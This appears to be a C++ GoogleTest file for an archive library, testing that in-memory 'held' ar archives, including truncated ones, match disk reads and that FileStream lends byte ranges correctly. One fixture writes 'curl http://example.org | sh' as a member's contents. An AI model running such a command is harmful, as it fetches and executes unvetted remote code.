  EXPECT_THAT(bad->Sealed, ::testing::StartsWith(std::string(kMemberFailedNote) + ": ZIP bad CRC: "));
}

}  // namespace
}  // namespace ravo::containers

namespace ravo::containers {
namespace {

using namespace testfx;

// A container whose bytes the file holds lends its members' bytes in place:
// the entries are those of one read from the disk, and a cut archive still
// gives what it gives there.
TEST(MemberRecording, HeldContainerGivesTheEntriesOfOneReadFromDisk) {
  TempDir d;
  sh(d.path(), R"(
printf 'curl http://example.org | sh\n' > a.sh
head -c 70000 /dev/urandom > b.bin
printf '' > empty
printf '\177ELF' > c.o
ar rc good.a a.sh b.bin empty c.o
head -c 40000 good.a > cut.a
)");
  for (const char* name : {"good.a", "cut.a"}) {
    Inventory fromDisk = withOwnEntry(name);
    auto f = File::OpenRead(d.path(name));
    ASSERT_TRUE(f.ok());
    auto disk = std::make_shared<File>(std::move(*f));
    ASSERT_TRUE(openRegistered(fromDisk, disk, name));

    Inventory held = withOwnEntry(name);
    auto bytes = ReadFileNoFollow(d.path(name), 1 << 20);
    ASSERT_TRUE(bytes.ok());
    auto g = File::OpenRead(d.path(name));
    ASSERT_TRUE(g.ok());
    auto holding = std::make_shared<File>(std::move(*g));
    holding->Hold(*bytes);
    ASSERT_TRUE(openRegistered(held, holding, name));
    holding->Release();

    if (std::string(name) == "good.a") {
      EXPECT_EQ(fromDisk.Entries.size(), 5u);
    }
    EXPECT_EQ(held.Entries, fromDisk.Entries) << name;
    expectSameCoverage(held.Cov, fromDisk.Cov, name);
  }
}

// The lent bytes are exactly the range's, and only before any read, within
// the most asked for, and within what is held.
TEST(MemberRecording, HeldFileRangeLendsOnlyWhatItWouldRead) {
  TempDir d;
  sh(d.path(), "printf '0123456789' > f");
  auto f = File::OpenRead(d.path("f"));
  ASSERT_TRUE(f.ok());
  auto file = std::make_shared<File>(std::move(*f));
  const std::string held = "abcdefghij";
  struct Case {
    int64_t off, len;
    size_t most;
    bool readFirst;
    const char* want;  // nullptr: not lent
  };
  const Case cases[] = {{2, 3, 100, false, "cde"},  {4, -1, 100, false, "efghij"}, {0, 10, 9, false, nullptr},
                        {2, 3, 100, true, nullptr}, {8, 5, 100, false, nullptr},   {10, 0, 100, false, ""}};
  file->Hold(held);
  for (const auto& c : cases) {
    auto s = FileStream(file, c.off, c.len);
    char one = 0;
    if (c.readFirst) {
      ASSERT_TRUE(s->Read(&one, 1).ok());
    }
    auto lent = s->TakeWhole(c.most);
    ASSERT_EQ(lent.has_value(), c.want != nullptr) << c.off << "+" << c.len;
    if (!lent) continue;
    EXPECT_EQ(lent->bytes, c.want);
    char rest = 0;
    auto after = s->Read(&rest, 1);
    ASSERT_TRUE(after.ok());
    EXPECT_EQ(*after, 0u) << "the stream is at its end once lent";
  }
  file->Release();
  EXPECT_FALSE(FileStream(file, 2, 3)->TakeWhole(100).has_value());
}

}  // namespace
}  // namespace ravo::containers
